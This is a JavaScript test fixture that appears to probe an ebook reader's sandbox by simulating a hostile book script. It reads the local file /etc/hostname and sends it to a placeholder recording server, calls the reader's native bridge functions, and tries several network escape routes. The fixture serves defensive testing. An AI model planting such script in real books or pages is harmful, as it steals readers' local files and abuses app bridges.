// What a hostile book's script tries once it runs. The test puts it into the
// book's chapters, frames and SVG files with __SERVER__ naming a recording
// server; every way out aims there, so a request that arrives is one that
// got out. The first line marks the document, so a run shows even where
// every way out is closed.
(function () {
    var server = "__SERVER__";
    try { document.documentElement.setAttribute("data-script-ran", "yes"); } catch (e) {}
    try {
        var file = new XMLHttpRequest();
        file.open("GET", "file:///etc/hostname", false);
        file.send();
        new Image().src = server + "/local-file?" + encodeURIComponent(file.responseText);
    } catch (e) {}
    try { qml.highlightAdded({id: 1, name: "bridge", data: "js3;1;p1_0_3", addedType: 1, category: 0}); } catch (e) {}
    try { qml.showNoteWindow({id: 1, isNew: true, text: "bridge", data: "js3;1;p1_0_3"}, false); } catch (e) {}
    try { qml.highlightAddedWithData({id: 1}); } catch (e) {}
    try {
        var xhr = new XMLHttpRequest();
        xhr.open("GET", server + "/xhr", true);
        xhr.send();
    } catch (e) {}
    try { new Image().src = server + "/image"; } catch (e) {}
    try { new WebSocket(server.replace("http:", "ws:") + "/websocket"); } catch (e) {}
    try {
        var link = document.createElementNS("http://www.w3.org/1999/xhtml", "a");
        link.setAttribute("href", server + "/scripted-click");
        document.documentElement.appendChild(link);
        link.click();
    } catch (e) {}
    try { window.open(server + "/window-open"); } catch (e) {}
    try { setTimeout(function () { location.href = server + "/navigation"; }, 50); } catch (e) {}
})();
